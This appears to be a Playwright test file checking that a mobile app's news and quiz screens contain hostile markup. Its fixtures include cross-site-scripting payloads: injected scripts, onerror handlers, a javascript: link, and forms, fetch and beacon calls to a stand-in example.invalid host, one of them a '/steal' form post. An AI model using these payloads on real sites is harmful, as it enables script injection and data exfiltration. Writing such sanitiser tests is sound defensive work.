/*
 * Drives the news and quiz screens in Chromium and checks that markup supplied as content cannot
 * change the app around it. The tests share one service and its store, while each signs in a new
 * fan on a phone of its own. The content tests follow one path: put an article or quiz in the
 * store where needed, take a snapshot with `appState`, open the content, let it act, then compare
 * a second snapshot with the first. Network and pop-up listeners cover what a snapshot cannot
 * show.
 */
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { addArticle, addQuiz } from '../dev-service/store';
import { openedQuiz, signedInPhone, textOf, useServiceAndBrowser, waitForScreen } from './browser';

/**
 * Its getters throw until the service and browser have started, so read them inside tests.
 * Articles and quizzes added to the store stay there for the tests that follow.
 */
const stage = useServiceAndBrowser();

/**
 * The "load more" entry also carries the `news-card` class, so it has to be left out for counts
 * and indexes to mean articles.
 */
const CARDS = '#news_list .news-card:not(.load-more-card)';

/**
 * Returns once the screen shows, which can be before its cards are in; callers wait for the cards
 * themselves.
 */
async function openNews(page: Page): Promise<void> {
  await page.click('#homePage .icon:has-text("CONTENT")');
  await waitForScreen(page, 'newsPage');
}

async function openQuizzes(page: Page): Promise<void> {
  await page.click('#homePage .icon:has-text("QUIZ")');
  await waitForScreen(page, 'quizzPage');
}

/** What of the app's own state a script could have touched: storage, cookies, databases, globals. */
async function appState(page: Page): Promise<Record<string, unknown>> {
  // Key lists are sorted so that two snapshots compare equal whatever order the browser lists them
  // in. Storage is compared by key, not by value, so a script is noticed here by adding a key,
  // such as `article_script`, or a matching global, such as `hostileArticle`.
  return page.evaluate(async () => ({
    storage: Object.keys(window.localStorage).sort(),
    cookie: document.cookie,
    databases: (await indexedDB.databases()).map((db) => db.name).sort(),
    globals: Object.keys(window).filter((key) => /article|quiz|hostile/i.test(key)),
    location: location.href,
  }));
}

describe('news', () => {
  it('pages through the articles to the third page, each card with its picture', async () => {
    const { context, page } = await signedInPhone(stage.browser, 'news_reader');
    const total = stage.service.store.news.length;
    // The steps below expect 10 cards, then 20, then the whole list, so there must be a third
    // page. With 23 articles the counts are 10, 20 and 23.
    expect(total).toBeGreaterThan(20);
    await openNews(page);
    for (const shown of [10, 20, total]) {
      // The function runs in the page, where `CARDS` does not exist, so the selector is written
      // out and the count is passed in as `n`.
      await page.waitForFunction(
        (n) => document.querySelectorAll('#news_list .news-card:not(.load-more-card)').length === n,
        shown,
        { timeout: 10_000 },
      );
      const more = page.locator('#news_list .load-more-card button');
      // The button must be there while articles remain and gone on the last page; a leftover
      // button would fail the final step.
      expect(await more.count()).toBe(shown < total ? 1 : 0);
      if (shown < total) await more.click();
    }
    expect(await page.textContent(`${CARDS} >> nth=${total - 1}`)).toContain(
      stage.service.store.news[total - 1].page_title,
    );
    // `complete` is also true for an image that failed to load, so the natural width is what
    // proves a picture arrived.
    const pictures = await page.$$eval(`${CARDS} img`, (imgs) =>
      (imgs as HTMLImageElement[]).slice(0, 3).map((img) => img.complete && img.naturalWidth > 0),
    );
    expect(pictures).toEqual([true, true, true]);
    await context.close();
  });

  // The browser's own sanitiser, as this Chromium has; and DOMPurify, where a browser has none.
  const SANITISERS = [
    { sanitiser: 'the browser', reader: 'hostile_reader', purifierFetched: false, withoutOwn: false },
    { sanitiser: 'DOMPurify', reader: 'hostile_reader_2', purifierFetched: true, withoutOwn: true },
  ];
  // Both rows run against the same store, so the reader's name also keeps the two articles'
  // `seo_name` values apart.
  it.each(SANITISERS)(
    'shows a hostile article, cleaned by $sanitiser: none of its scripts, handlers, links or tags reach the app',
    async ({ reader, purifierFetched, withoutOwn }) => {
      // The pieces leave different traces: the script, image handler and link each write their own
      // storage key, the frame and the SVG image set `hostileArticle`, and the refresh would
      // change the location. The title holds a tag to show that it is treated as text.
      addArticle(stage.service.store, {
        seo_name: `hostile-article-${reader}`,
        page_title: 'Hostile <b>article</b>',
        summary: 'It tries everything.',
        cover_image: 'cover-9.svg',
        created_date: 'Jan 1, 2027',
        content: [
          '<p>Read on: this article tries to reach the app.</p>',
          "<script>localStorage.setItem('article_script', '1'); window.parent.hostileArticle = 'script';</script>",
          `<img src="missing.png" onerror="localStorage.setItem('article_onerror', '1'); window.parent.hostileArticle = 'img'">`,
          `<a href="javascript:localStorage.setItem('article_link','1')">Tap me</a>`,
          '<meta http-equiv="refresh" content="0;url=about:blank#left"><base href="https://example.invalid/">',
          '<form action="https://example.invalid/steal" method="post"><input name="q" value="x"><button>Send</button></form>',
          `<iframe srcdoc="<script>parent.hostileArticle = 'frame'</script>"></iframe>`,
          `<svg><image href="missing.svg" onerror="window.parent.hostileArticle = 'svg'"/></svg>`,
        ].join(''),
      });
      const fetched: string[] = [];
      // This callback runs before the phone's page is created, so the init script and the request
      // listener are in place for the app's very first load.
      const { context, page } = await signedInPhone(stage.browser, reader, async (phone) => {
        if (withoutOwn) {
          // Removing `setHTML` before the app's scripts run makes this Chromium look like a
          // browser without a built-in sanitiser.
          await phone.addInitScript(() => {
            delete (Element.prototype as { setHTML?: unknown }).setHTML;
          });
        }
        // The page's own requests.
        phone.on('request', (request) => {
          // A context also reports requests made by service workers. Counting those could make the
          // purifier seem fetched by the page when it was not.
          if (!request.serviceWorker()) fetched.push(request.url());
        });
      });
      // Taken after sign-in, so whatever the session itself stores is in both snapshots.
      const before = await appState(page);
      await openNews(page);
      // Relies on the article just added being listed first.
      await page.click(`${CARDS} >> nth=0 >> button:has-text("Read More")`);
      await waitForScreen(page, 'news_detailPage');
      // Had the title been parsed as HTML, its text would read "Hostile article" without the tags.
      expect(await textOf(page, 'news_detail_title')).toBe('Hostile <b>article</b>');
      expect(await textOf(page, 'news_detail_content')).toContain('Read on: this article tries to reach the app.');
      // A `javascript:` address runs only when followed, so the link has to be clicked for the
      // check to mean anything.
      await page.click('#news_detail_content a:has-text("Tap me")');
      // Success here is that nothing happens, which gives no event to wait for; the pause leaves
      // time for image errors and the zero-second refresh.
      await page.waitForTimeout(1500);

      expect(await appState(page)).toEqual(before);
      expect(await page.locator('#news_detail_content :is(script, meta, base, form, input, iframe, svg)').count()).toBe(
        0,
      );
      // The link's text survives but its address does not. `getAttribute` waits for the element,
      // so null means a link without `href`, not a missing link.
      expect(await page.getAttribute('#news_detail_content a', 'href')).toBeNull();
      expect(await page.isVisible('#news_detailPage')).toBe(true);
      // DOMPurify is fetched only where the browser has no sanitiser of its own.
      expect(fetched.some((url) => /purify/.test(url))).toBe(purifierFetched);

      await page.click('#news_detail_back');
      await waitForScreen(page, 'newsPage');
      await context.close();
    },
  );
});

describe('quizzes', () => {
  it('runs the scripted quiz inside its own view, and nothing of it reaches the app', async () => {
    const { context, page } = await signedInPhone(stage.browser, 'quiz_taker');
    const before = await appState(page);
    await openQuizzes(page);
    await page.click('#quiz_list li:has-text("Know the rules") button:has-text("TAKE QUIZ")');
    await waitForScreen(page, 'quiz_detailPage');

    const quiz = await openedQuiz(page, 'label');
    for (const answer of ['10', '3 minutes', 'Technical knockout', 'The jab']) {
      await quiz.locator(`label:has-text("${answer}") input`).check();
    }
    await quiz.locator('button:has-text("See my result")').click();
    await quiz.locator('#kq-result:has-text("You got 4 of 4 right.")').waitFor();
    const frame = page.frames().find((f) => f.url().endsWith('/quiz_frame.html'))!;
    // An opaque origin reports itself as the string "null". It is what separates the quiz's
    // scripts from the app's document and storage.
    expect(await frame.evaluate(() => window.origin)).toBe('null');
    // The frame has grown to its whole quiz, result included: nothing of it scrolls inside the frame.
    const inner = await frame.evaluate(() => document.documentElement.scrollHeight);
    // The height is polled because the frame may still be growing after the result appears. A quiz
    // 500 pixels tall needs a frame of at least 500; one of 200 still needs 320.
    await expect
      .poll(() => page.$eval('#quiz_area iframe', (f) => (f as HTMLElement).getBoundingClientRect().height))
      .toBeGreaterThanOrEqual(Math.max(320, inner));

    expect(await appState(page)).toEqual(before);

    await page.click('#quiz_detail_back');
    await waitForScreen(page, 'quizzPage');
    // Leaving the screen must remove the frame, which also ends the quiz's scripts.
    expect(await page.locator('#quiz_area iframe').count()).toBe(0);
    await context.close();
  });

  it('keeps a hostile quiz inside its view: no navigation of the app, no pop-up, no reach into the page', async () => {
    // Replacing the page's text should throw, and the quiz then writes the error's name into
    // `#hq`, which the test uses as its signal that the script ran.
    addQuiz(stage.service.store, {
      id: 77,
      title: 'Hostile quiz',
      text: 'It tries to leave.',
      quiz_code: [
        '<p id="hq">Hostile quiz</p>',
        '<script>',
        "try { top.location.href = 'https://example.invalid/top'; } catch (e) {}",
        "try { window.open('https://example.invalid/popup'); } catch (e) {}",
        "try { parent.document.body.textContent = 'taken over'; } catch (e) { document.getElementById('hq').textContent = 'Refused: ' + e.name; }",
        '</script>',
        '<form id="hf" target="_top" action="https://example.invalid/form"></form>',
        "<script>document.getElementById('hf').submit();</script>",
        // No network, once the test has seen the refusal above: neither the service's calls nor any
        // other host, by fetch, beacon or a form post.
        '<form id="hp" method="post" action="https://example.invalid/post"><input name="a" value="1"></form>',
        '<script>',
        'setTimeout(function () {',
        "  fetch('/korvanescoring/mobile_app/home', { method: 'POST', body: 'token=' }).catch(function () {});",
        "  fetch('https://example.invalid/fetch').catch(function () {});",
        "  try { navigator.sendBeacon('https://example.invalid/beacon', 'x'); } catch (e) {}",
        "  document.getElementById('hp').submit();",
        '}, 300);',
        '</script>',
        // Late enough that the test sees the script's own result first.
        '<meta http-equiv="refresh" content="1;url=https://example.invalid/refresh">',
      ].join('\n'),
    });
    const { context, page } = await signedInPhone(stage.browser, 'hostile_quiz_taker');
    const outside: string[] = [];
    // Aborting keeps these requests from leaving the machine, and recording them first lets the
    // test demand that none was even attempted.
    await context.route(/example\.invalid/, async (route) => {
      outside.push(route.request().url());
      await route.abort();
    });
    const popups: string[] = [];
    // Added after the phone's own page has opened, so that page is not counted as a pop-up.
    context.on('page', (popup) => popups.push(popup.url()));
    const before = await appState(page);

    await openQuizzes(page);
    await page.click('#quiz_list li:has-text("Hostile quiz") button:has-text("TAKE QUIZ")');
    await waitForScreen(page, 'quiz_detailPage');
    const calls: string[] = [];
    page.on('request', (request) => {
      // The app's own calls come from the main frame and are legitimate, so just those of other
      // frames are kept.
      if (request.frame() !== page.mainFrame()) calls.push(request.url());
    });
    // Without this proof that the script ran and was refused, the empty lists below could simply
    // mean that the quiz never started.
    await page.frameLocator('#quiz_area iframe').locator('#hq:has-text("Refused: SecurityError")').waitFor();
    // Outlasts both the 300 ms timer and the one-second refresh in the quiz.
    await page.waitForTimeout(1500);

    expect(await appState(page)).toEqual(before);
    expect(await page.isVisible('#quiz_detailPage')).toBe(true);
    expect(await page.textContent('body')).not.toContain('taken over');
    expect(popups).toEqual([]);
    expect(outside).toEqual([]);
    expect(calls.filter((url) => url.includes('/korvanescoring/'))).toEqual([]);
    await context.close();
  });
});
